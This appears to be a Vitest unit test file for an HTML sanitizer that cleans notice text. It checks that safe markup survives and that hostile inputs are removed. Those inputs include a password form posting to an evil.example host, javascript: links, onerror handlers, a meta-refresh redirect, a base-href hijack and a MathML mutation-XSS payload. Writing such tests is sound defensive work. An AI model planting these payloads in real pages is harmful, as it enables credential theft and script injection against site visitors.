// @vitest-environment jsdom
import { describe, expect, it } from 'vitest';

import { sanitizeNotice } from './sanitizeNotice';

describe('sanitizeNotice', () => {
  it('keeps the text markup a notice needs as it is', () => {
    const notice =
      '<p>One<br>two <em>three</em> <strong>four</strong> <b>five</b> <i>six</i></p>' +
      '<ul><li>a</li></ul><ol><li>b</li></ol><p><a href="https://lumvella.example/privacy">policy</a></p>';
    expect(sanitizeNotice(notice)).toBe(notice);
  });

  it.each([
    [
      'a form with a password field that posts elsewhere',
      '<form action="https://evil.example/steal" method="post"><label>Password <input type="password" name="p"></label><button>Go</button></form>',
      'Password Go',
    ],
    ['a style sheet that hides the OK button', '<style>button { display: none }</style>Text', 'Text'],
    ['a linked style sheet', '<link rel="stylesheet" href="https://evil.example/s.css">Text', 'Text'],
    [
      'a fixed overlay over the page',
      '<div style="position: fixed; inset: 0; z-index: 9999; background: white">Covered</div>',
      'Covered',
    ],
    ['style, class and id attributes', '<p style="color: red" class="x" id="y">Styled</p>', '<p>Styled</p>'],
    ['a script link', '<a href="javascript:alert(1)">js</a>', '<a>js</a>'],
    ['a data link', '<a href="data:text/html,hi">data</a>', '<a>data</a>'],
    ['a link without a scheme', '<a href="//evil.example/x">relative</a>', '<a>relative</a>'],
    [
      'a handler and a target on a web link',
      '<a href="https://ok.example/" target="_blank" onclick="x()">ok</a>',
      '<a href="https://ok.example/">ok</a>',
    ],
    ['a tracking image', '<img src="https://tracker.example/pixel.gif" onerror="x()">Text', 'Text'],
    ['a frame', '<iframe src="https://evil.example"></iframe>Text', 'Text'],
    ['a redirect', '<meta http-equiv="refresh" content="0;url=https://evil.example">Text', 'Text'],
    ['a base address', '<base href="https://evil.example/">Text', 'Text'],
    ['markup hidden in MathML', '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>', ''],
    ['a script', 'Text<script>window.hacked = 1</script>', 'Text'],
  ])('takes out %s', (_, hostile, kept) => {
    expect(sanitizeNotice(hostile)).toBe(kept);
  });
});
